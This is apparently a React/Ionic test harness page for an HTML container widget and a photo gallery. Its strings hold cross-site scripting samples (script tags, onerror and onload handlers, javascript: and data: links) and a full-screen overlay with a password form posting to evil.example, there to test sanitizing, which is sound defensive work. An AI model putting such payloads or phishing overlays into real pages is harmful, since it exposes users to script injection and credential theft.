/*
 * Shows three pieces of HTML through the same container function, plus three buttons that open the
 * photo gallery with different options. The HTML strings are built once, when the module loads, so
 * the gateway address is read from Config at import and not at render. Each HTML body has its own
 * test id, which lets a test look at one without meeting the others.
 */
import { IonContent, IonPage } from '@ionic/react';
import { Config } from '../../config/config';
import { openPhotoGallery } from '../../widgets/gallery/photo_view_gallery_screen';
import { myHtmlContainer } from '../../widgets/html/my_html_container';

/** Test pictures and pages that the stand-in gateway serves at its origin. */
const gatewayFile = (name: string) => new URL(`/test/${name}`, Config.baseUrl).toString();

/**
 * Covers the cases a reader meets: a picture whose address carries a resize query, two plain
 * pictures, an absolute link with a nested bold element (a tap may land on the inner element, not
 * the anchor), a script-scheme link and a relative link.
 */
const ARTICLE =
  '<h3>文章标题</h3>' +
  `<p>第一张图<img src="${gatewayFile('a.svg')}?x-oss-process=image/resize,l_300" alt="A"></p>` +
  `<p><img src="${gatewayFile('b.svg')}" alt="B"></p>` +
  `<p><img src="${gatewayFile('c.svg')}" alt="C"></p>` +
  `<p>请看 <a href="${gatewayFile('page.html')}">测试<b>网页</b></a>，` +
  '以及 <a href="javascript:window.__pwned=1">坏链接</a> 和 <a href="/relative">相对链接</a>。</p>';

/**
 * Tries script by several routes: a script element, event handlers on an image and an SVG shape, a
 * script-scheme frame and a data link. Every route would set the same `__pwned` name, so one
 * marker tells whether any of them ran in the page.
 */
const HOSTILE =
  '<p>hostile</p><script>window.__pwned = 1</script>' +
  '<img src="x" onerror="window.__pwned = 1">' +
  '<iframe src="javascript:window.__pwned=1"></iframe>' +
  '<svg><script>window.__pwned = 1</script><circle r="4" onload="window.__pwned = 1"/></svg>' +
  '<a href="data:text/html,<script>parent.__pwned=1</script>">数据链接</a>';

/** One user's article that would cover every reader's screen and ask for a password. */
const OVERLAY =
  '<p>普通段落</p>' +
  '<div data-overlay style="position:fixed;inset:0;z-index:99999;background:#f00;color:#fff;transform:scale(3)">全屏覆盖</div>' +
  '<form action="https://evil.example/"><label>密码 <input type="password" name="pw"></label>' +
  '<button type="submit">提交</button><select><option>甲</option></select><textarea>留言</textarea></form>';

/** The article body and the picture gallery, for the widget tests. */
export default function WidgetsHarness() {
  // The gallery buttons differ in one respect each: a single picture, two pictures opened at the
  // second (index 1) with the index hidden, and a missing file first with a good one after it, so
  // a failed load can be seen beside a page that works.
  return (
    <IonPage data-testid="page-harness-widgets">
      <IonContent>
        <div style={{ padding: 16 }}>
          {myHtmlContainer(ARTICLE, { linkTitle: '社区', testId: 'article-body' })}
          <div style={{ display: 'flex', gap: 8, flexWrap: 'wrap', margin: '16px 0' }}>
            <button
              type="button"
              data-testid="open-single"
              onClick={() => void openPhotoGallery({ images: [gatewayFile('b.svg')], index: 0 })}
            >
              一张图
            </button>
            <button
              type="button"
              data-testid="open-no-index"
              onClick={() =>
                void openPhotoGallery({
                  images: [gatewayFile('a.svg'), gatewayFile('b.svg')],
                  index: 1,
                  showIndex: false,
                })
              }
            >
              无页码
            </button>
            <button
              type="button"
              data-testid="open-broken"
              onClick={() =>
                void openPhotoGallery({
                  images: [gatewayFile('missing.png'), gatewayFile('c.svg')],
                  index: 0,
                })
              }
            >
              坏图
            </button>
          </div>
          {myHtmlContainer(HOSTILE, { testId: 'hostile-body' })}
          {myHtmlContainer(OVERLAY, { testId: 'overlay-body' })}
        </div>
      </IonContent>
    </IonPage>
  );
}
